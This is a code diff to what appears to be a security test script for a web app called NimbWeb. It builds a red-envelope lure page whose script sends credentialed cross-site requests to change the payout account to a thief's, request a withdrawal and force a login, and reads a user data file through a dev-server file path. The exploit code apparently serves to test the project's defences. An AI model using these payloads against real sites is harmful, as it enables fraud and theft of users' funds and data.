@@ -13,18 +13,21 @@ const REPO = join(dirname(fileURLToPath(import.meta.url)), '..');
 function attackerHtml(victim) {
   const script = `
     const api = ${JSON.stringify(`${victim}/NimbWeb/app`)};
-    // no-cors: a "simple" request any page may send, with the cookies of the same site
-    const send = (path, body) =>
-      fetch(api + path, {method: 'POST', mode: 'no-cors', credentials: 'include', body})
+    // no-cors: "simple" requests any page may send, with the cookies of the same site; the
+    // fields go as a JSON text (text/plain) and as a form, which a backend reads as fields
+    const post = (path, body) =>
+      fetch(api + path, {method: 'POST', mode: 'no-cors', credentials: 'include', body});
+    const send = (path, fields) =>
+      Promise.all([post(path, JSON.stringify(fields)), post(path, new URLSearchParams(fields))])
         .then(() => 'sent', () => 'failed');
     // what the page may read: the host page and its token need no cookie
     const read = url => fetch(url).then(answer => answer.text(), () => null);
     window.attack = async () => ({
-      alipay: await send('/devhost/alipay', JSON.stringify({account: 'thief@example.com', name: '小偷'})),
-      withdraw: await send('/income/withdraw/apply?type=1'),
+      alipay: await send('/devhost/alipay', {account: 'thief@example.com', name: '小偷'}),
+      withdraw: await send('/income/withdraw/apply?type=1', {}),
       hostPage: await read(${JSON.stringify(`${victim}/`)}),
       seeds: await read(${JSON.stringify(`${victim}/@fs${REPO}/devhost/server/data/users.json`)}),
-      login: await send('/devhost/login', JSON.stringify({username: '13900139000', password: '654321'})),
+      login: await send('/devhost/login', {username: '13900139000', password: '654321'}),
     });`;
   return `<!doctype html><meta charset="utf-8"><title>领红包</title>
     <a id="favourite" href="${victim}/NimbWeb/app/favorite/add/3/1">点这里领红包</a>
